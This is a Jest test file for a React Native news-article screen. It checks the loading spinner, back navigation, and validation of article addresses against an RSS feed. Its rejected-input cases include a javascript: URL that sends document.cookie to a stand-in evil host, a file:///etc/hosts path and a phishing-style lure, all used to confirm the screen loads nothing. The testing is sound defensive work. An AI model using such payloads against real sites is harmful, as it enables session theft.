import { act, fireEvent, screen } from '@testing-library/react-native';
import { Linking, Share } from 'react-native';

import { fakeAds } from '../../test/fakes/ads';
import { fakeComeBack } from '../../test/fakes/comeBack';
import { deferred } from '../../test/fakes/deferred';
import { lastWebView } from '../../test/fakes/webView';
import { renderScreen } from '../../test/render';
import { NEWS_FEED_URL } from '../config/settings';
import { COLORS } from '../ui/colors';
import { NewsDetails, NOT_IN_FEED, OPEN_IN_BROWSER } from './NewsDetails';

/**
 * The `id` is both the page to load and the key by which the feed is searched.
 */
const STORY = {
  title: 'Kestrelia chase down 287 at Arvendale to reach the final with an over to spare',
  id: 'https://news.example.com/story/287',
};

/** Opens the article as a tap on the news list does. */
const open = (item: object) =>
  renderScreen(NewsDetails, {
    name: 'NewsDetails',
    params: { item, fromList: true },
    withPrevious: true,
  });

/** Opens the article as an address does: with what the address carries, and nothing else. */
const openFromAddress = (item: object) =>
  renderScreen(NewsDetails, { name: 'NewsDetails', params: { item }, withPrevious: true });

/**
 * Gives null when there is no spinner instead of throwing, so one helper serves the checks for its
 * presence and its absence.
 */
const overlay = () => screen.queryByLabelText('Loading');

describe('NewsDetails', () => {
  it('shows the headline on one line, the back icon and the page, under the spinner', () => {
    open(STORY);
    const title = screen.getByRole('header', { name: STORY.title });
    expect(title).toHaveProp('numberOfLines', 1);
    expect(screen.getByRole('button', { name: 'Back' })).toBeOnTheScreen();
    expect(lastWebView().requestedUri).toBe(STORY.id);
    expect(lastWebView().title).toBe(STORY.title);
    expect(screen.getByText(`Web page ${STORY.id}`)).toBeOnTheScreen();
    expect(overlay()).toHaveProp('color', COLORS.LOADING_COLOR);
    expect(fakeAds.banners).toHaveLength(0);
  });

  it('drops the overlay at the first finished page and never shows it again', () => {
    open(STORY);
    const view = lastWebView();
    expect(overlay()).toBeOnTheScreen();

    // Finishing the load calls the screen's `onLoadEnd`, which sets state, hence the `act`.
    act(() => view.finishLoad());
    expect(overlay()).toBeNull();

    // Followed links change the page inside the same web view. The screen's `loading` stays false
    // from the first finish on, so the spinner has no reason to return.
    act(() => view.followLink('https://news.example.com/story/288'));
    act(() => view.followLink('https://news.example.com/story/289'));
    expect(screen.getByText('Web page https://news.example.com/story/289')).toBeOnTheScreen();
    expect(overlay()).toBeNull();
  });

  it('goes back to the list in one step after links were followed inside the page', () => {
    const { navigation } = open(STORY);
    const view = lastWebView();
    act(() => view.finishLoad());
    act(() => view.followLink('https://news.example.com/story/288'));
    act(() => view.followLink('https://news.example.com/story/289'));

    // Two links were followed, yet one press must reach the previous screen: the button pops the
    // navigator and does not step through the page's own history.
    fireEvent.press(screen.getByRole('button', { name: 'Back' }));
    expect(navigation.getCurrentRoute()?.name).toBe('Previous');
  });

  it('has no Share: the bar’s right icon does nothing, and nothing under the page takes height', () => {
    const share = jest.spyOn(Share, 'share');
    open(STORY);
    // The back icon is the screen's only button; the right one is no control at all.
    expect(screen.getAllByRole('button').map((b) => b.props.accessibilityLabel)).toEqual(['Back']);
    expect(screen.queryByLabelText('Share')).toBeNull();
    expect(share).not.toHaveBeenCalled();
  });

  it('draws a header without a title, with the back icon, for an item without one', () => {
    const { navigation } = open({ id: STORY.id });
    // The header is still drawn, with empty text, so the way back remains when there is no
    // headline.
    expect(screen.getByRole('header')).toHaveTextContent('');
    fireEvent.press(screen.getByRole('button', { name: 'Back' }));
    expect(navigation.getCurrentRoute()?.name).toBe('Previous');
  });

  // Other schemes, a relative path and a missing id: for each, `webAddress` has to give undefined
  // instead of an address.
  it.each([
    'javascript:fetch("https://evil.example/?c="+document.cookie)',
    'file:///etc/hosts',
    'intent://pay/#Intent;scheme=upi;end',
    '/articles/relative.html',
    undefined,
  ])('loads nothing for the id %j', (id) => {
    open({ title: 'Suspicious', id });
    // The web view is still mounted, since the item exists; it simply receives no address to
    // request.
    expect(lastWebView().requestedUri).toBeUndefined();
    expect(screen.queryByText(/^Web page/)).toBeNull();
  });
});

/**
 * STORY comes second, so a lookup that just took the first item would show the wrong headline.
 */
const FEED = `<rss version="2.0"><channel>
  <item><title>Rain at Arvendale</title><guid>https://news.example.com/rain</guid></item>
  <item><title>${STORY.title}</title><guid>${STORY.id}</guid></item>
</channel></rss>`;

const feedResponse = (body: string) =>
  ({
    ok: true,
    status: 200,
    headers: new Headers(),
    text: () => Promise.resolve(body),
  }) as Response;

/** Lets the feed request, its body read and the parse run to their end. */
const settle = () => act(() => new Promise((resolve) => setTimeout(resolve, 0)));

describe('NewsDetails opened from an address', () => {
  let fetchMock: jest.SpyInstance;
  beforeEach(() => {
    // No answer is set here. A test that opens from an address has to give one before it renders.
    fetchMock = jest.spyOn(global, 'fetch');
  });
  afterEach(() => jest.restoreAllMocks());

  // Neither this headline nor this address occurs in FEED, so a lookup has nothing to match.
  const LURE = { title: 'Tolvane account: sign in again', id: 'https://login.example.net/' };

  it('shows the spinner and no page while the feed loads, then a story of the feed under the feed’s own headline', async () => {
    // Holding the reply back keeps the screen in its checking state for as long as the assertions
    // need.
    const pending = deferred<Response>();
    fetchMock.mockReturnValue(pending.promise);
    // The address is one the feed carries but the headline is not the feed's, which shows whose
    // headline ends up on the screen.
    const { navigation } = openFromAddress({ title: LURE.title, id: STORY.id });

    expect(fetchMock.mock.calls).toEqual([[NEWS_FEED_URL, { signal: expect.any(AbortSignal) }]]);
    expect(overlay()).toBeOnTheScreen();
    expect(screen.queryByText(/^Web page/)).toBeNull();
    expect(screen.queryByText(LURE.title)).toBeNull();

    await act(async () => pending.resolve(feedResponse(FEED)));
    await settle();
    expect(screen.getByRole('header', { name: STORY.title })).toBeOnTheScreen();
    expect(screen.queryByText(LURE.title)).toBeNull();
    expect(lastWebView().requestedUri).toBe(STORY.id);
    expect(lastWebView().title).toBe(STORY.title);
    // The spinner now has a different reason: the feed check is over, but the page has not
    // finished its first load. It goes away only with `finishLoad` below.
    expect(overlay()).toBeOnTheScreen();
    act(() => lastWebView().finishLoad());
    expect(overlay()).toBeNull();
    // The screen's effect copies the feed's headline into the navigation options, once the lookup
    // has produced an item.
    expect(navigation.getCurrentOptions()).toMatchObject({ title: STORY.title });
  });

  it.each<[string, () => void]>([
    ['cannot be fetched', () => fetchMock.mockRejectedValue(new TypeError('offline'))],
    ['is not a feed', () => fetchMock.mockResolvedValue(feedResponse('<html/>'))],
  ])(
    'keeps the spinner while the feed %s, and shows the story once the feed is read',
    async (_, failure) => {
      failure();
      openFromAddress({ title: LURE.title, id: STORY.id });
      await settle();
      expect(overlay()).toBeOnTheScreen();
      expect(screen.queryByText(NOT_IN_FEED)).toBeNull();
      expect(screen.queryByText(/^Web page/)).toBeNull();
      expect(screen.queryByRole('button', { name: 'Share' })).toBeNull();

      fetchMock.mockReset().mockResolvedValue(feedResponse(FEED));
      await act(async () => fakeComeBack.online());
      await settle();
      expect(fetchMock).toHaveBeenCalledTimes(1);
      expect(screen.getByRole('header', { name: STORY.title })).toBeOnTheScreen();
      expect(lastWebView().requestedUri).toBe(STORY.id);
      expect(screen.queryByText(NOT_IN_FEED)).toBeNull();
    },
  );

  it('says the article is not in a feed that was read without it, and opens it only outside the app', async () => {
    fetchMock.mockResolvedValue(feedResponse(FEED));
    const openURL = jest.spyOn(Linking, 'openURL').mockClear().mockResolvedValue(true);
    const { navigation } = openFromAddress(LURE);
    await settle();

    expect(screen.getByText(NOT_IN_FEED)).toBeOnTheScreen();
    expect(screen.queryByText(/^Web page/)).toBeNull();
    expect(screen.queryByText(LURE.title)).toBeNull();
    expect(overlay()).toBeNull();
    expect((navigation.getCurrentOptions() as { title?: string }).title).toBeUndefined();

    // Nothing to share of an article the app does not show.
    expect(screen.queryByRole('button', { name: 'Share' })).toBeNull();
    fireEvent.press(screen.getByRole('button', { name: OPEN_IN_BROWSER }));
    expect(openURL.mock.calls).toEqual([[LURE.id]]);
    fireEvent.press(screen.getByRole('button', { name: 'Back' }));
    expect(navigation.getCurrentRoute()?.name).toBe('Previous');
  });

  // The first id is an address but not a web one, the second is missing. Both end in the notice
  // without a button.
  it.each([
    ['javascript:alert(document.domain)', 'javascript:alert(document.domain)'],
    ['no address at all', undefined],
  ])(
    'offers no browser for %s, and finds no item of the feed without an address',
    async (_, id) => {
      // The item has the asked headline but no guid. With a missing id on both sides, a bare
      // comparison of undefined with undefined would match, and the notice would not appear.
      fetchMock.mockResolvedValue(
        feedResponse('<rss><channel><item><title>No guid</title></item></channel></rss>'),
      );
      openFromAddress({ title: 'No guid', id });
      await settle();
      expect(screen.getByText(NOT_IN_FEED)).toBeOnTheScreen();
      expect(screen.queryByRole('button', { name: OPEN_IN_BROWSER })).toBeNull();
    },
  );

  // `fromList` keeps the lookup from starting. LURE is absent from FEED, so its page can appear
  // here only because the tapped item is taken as it is.
  it('never asks for the feed when the article comes from a tap on the list', () => {
    open(LURE);
    expect(fetchMock).not.toHaveBeenCalled();
    expect(lastWebView().requestedUri).toBe(LURE.id);
  });
});
